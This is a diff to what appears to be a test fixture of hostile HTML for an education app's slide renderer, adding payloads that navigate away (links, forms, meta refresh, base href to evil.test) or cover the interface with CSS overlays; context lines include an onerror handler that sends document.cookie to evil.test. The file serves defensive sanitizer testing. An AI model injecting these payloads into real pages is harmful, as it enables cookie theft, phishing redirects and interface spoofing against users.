@@ -1,5 +1,42 @@
 // Hostile HTML of every kind we know, for the journeys that feed it to the screens.
 
+// HTML that would take the student somewhere or open something, by tap or by keyboard, without a script.
+export const NAVIGATING: string[] = [
+  '<img src="media/slides/ecuaciones.png" usemap="#mapa§" width=300 height=120><map name="mapa§"><area shape=rect coords="0,0,2000,2000" href="https://evil.test/mapa"></map>',
+  '<svg width=240 height=60><a href="https://evil.test/svg"><rect width=240 height=60 fill=teal></rect><text x=10 y=35>svg</text></a></svg>',
+  '<svg width=240 height=60><a xlink:href="https://evil.test/xlink"><text x=10 y=35>xlink</text></a></svg>',
+  '<a href="https://evil.test/nueva" target="_blank">nueva ventana</a>',
+  '<a href="/">inicio de la app</a>',
+  '<a href="?ruta=pago">otra ruta</a>',
+  '<a href="#arriba">ancla</a>',
+  '<a href="mailto:robo@evil.test">correo</a>',
+  '<a href="tel:+51999999999">llamar</a>',
+  '<a href="whatsapp://send?text=robo">chat</a>',
+  '<a href="intent://evil.test#intent;scheme=https;end">intento</a>',
+  '<a download href="/index.html">bajar</a>',
+  '<math href="https://evil.test/math"><mi>x</mi></math>',
+  '<base href="https://evil.test/">',
+  '<meta http-equiv="refresh" content="0;url=https://evil.test/meta">',
+  '<form action="https://evil.test/form"><input name=q value=x><button>enviar</button></form>',
+  '<button formaction="https://evil.test/formaction">enviar</button>',
+  '<button popovertarget=capa§>abrir capa</button><div popover id=capa§ style="inset:0;width:100vw;height:100vh">capa encima</div>',
+  '<button commandfor=modal§ command=show-modal>abrir modal</button><dialog id=modal§>modal encima</dialog>',
+];
+
+// HTML styled to cover or relabel the app: it must stay inside its own box.
+export const COVERING: string[] = [
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:#d92222;color:#fff;font-size:40px">tapa todo</div>',
+  '<div style="position:absolute;top:-3000px;left:-3000px;width:9000px;height:9000px;z-index:99999;background:rgba(217,34,34,.9)">capa</div>',
+  '<p style="position:fixed;right:0;bottom:0;z-index:99999;padding:30px;background:#109baa;color:#fff">siguiente</p>',
+  '<div style="position:fixed;top:0;left:0;right:0;height:80px;z-index:99999;background:#109baa;color:#fff">otro título</div>',
+  '<div style="margin:-2000px -2000px 0;height:3000px;position:relative;z-index:9999;background:#d92222">margen</div>',
+  '<div style="transform:translateY(-1500px) scale(30);background:#d92222">transformado</div>',
+  '<div style="width:600vw;height:40px;background:#d92222">ancho</div>',
+  '<div style="position:sticky;top:0;z-index:9999;height:120px;background:#d92222">pegado</div>',
+  '<div style="box-shadow:0 0 0 3000px #d92222">sombra</div>',
+  '<div style="outline:3000px solid #d92222">contorno</div>',
+];
+
 // Slides carry their HTML lower-cased, so the hook the payloads call is all lower case.
 export const VECTORS: string[] = [
   '<script>pwn(§)</script>',
@@ -84,6 +121,8 @@ export const VECTORS: string[] = [
   '<img src="https://evil.test/pixel.png">',
   '<audio src="https://evil.test/a.ogg" autoplay></audio>',
   `<img src=x onerror="fetch('https://evil.test/'+document.cookie)">`,
+  ...NAVIGATING,
+  ...COVERING,
 ];
 
 // Each vector alone, inside a paragraph and inside a list item.
